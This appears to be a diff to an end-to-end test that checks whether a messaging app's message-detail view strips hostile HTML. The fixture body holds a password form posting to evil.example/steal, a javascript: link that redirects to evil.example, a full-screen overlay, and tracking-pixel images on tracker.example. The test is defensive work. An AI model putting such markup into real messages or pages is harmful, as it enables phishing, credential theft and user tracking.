@@ -199,10 +199,19 @@ describe("message centre", () => {
     await context.close();
   });
 
-  it("keeps a hostile letter body inside its page: links open in the app's web page, no form, no cover", async () => {
+  it("keeps a hostile letter body inside its page: links open in the app's web page, no form, no cover, no foreign picture", async () => {
     const { context, page } = await signedInPhone(DemoAccounts.plain);
+    // Every request for a picture of another host, fetched or not.
+    const foreign: string[] = [];
+    page.on("request", (request) => {
+      if (new URL(request.url()).hostname.endsWith("tracker.example")) foreign.push(request.url());
+    });
+    await context.route("**://*.tracker.example/**", (route) => route.fulfill({ status: 204 }));
+    await context.route("**://tracker.example/**", (route) => route.fulfill({ status: 204 }));
     const body =
-      '<p>尊敬的合伙人</p><div style="position:fixed;inset:0;z-index:99999;background:#c00">盖住全屏</div>' +
+      '<p>尊敬的合伙人<img src="https://tracker.example/pixel.gif?uid=100003" alt="像素"></p>' +
+      '<p><img src="//img.tracker.example/a.png" alt="广告"><img src="/demo-static/message/notice-101.svg" alt="活动海报"></p>' +
+      '<div style="position:fixed;inset:0;z-index:99999;background:#c00">盖住全屏</div>' +
       '<form action="https://evil.example/steal" method="post"><label>密码</label><input type="password" name="p"><button>提交</button></form>' +
       '<p><a href="https://evil.example/away">离开</a> <a href="https://evil.example/new" target="_blank">新窗口</a> ' +
       "<a href=\"javascript:location.href='https://evil.example/'\">脚本</a></p>";
@@ -225,6 +234,14 @@ describe("message centre", () => {
     const detail = page.getByTestId("message-detail-page");
     await detail.getByText("盖住全屏").waitFor();
     expect(await detail.locator("form, input, button:has-text('提交'), [style*='fixed']").count()).toBe(0);
+    // The platform's own picture shows; the others are not in the body and were never asked for.
+    const poster = detail.getByAltText("活动海报");
+    await expect
+      .poll(() => poster.evaluate((img) => (img as HTMLImageElement).naturalWidth))
+      .toBeGreaterThan(0);
+    expect(await detail.getByAltText("像素").count()).toBe(0);
+    expect(await detail.getByAltText("广告").count()).toBe(0);
+    expect(foreign).toEqual([]);
     // Nothing lies over the title bar: the point at the back arrow belongs to the arrow.
     const arrow = detail.getByRole("button", { name: "返回" });
     const box = await arrow.boundingBox();
@@ -250,6 +267,7 @@ describe("message centre", () => {
       await web.getByRole("button", { name: "返回" }).click();
       await expect.poll(() => web.count()).toBe(0);
     }
+    expect(foreign).toEqual([]);
     await resetDemo();
     await context.close();
   });
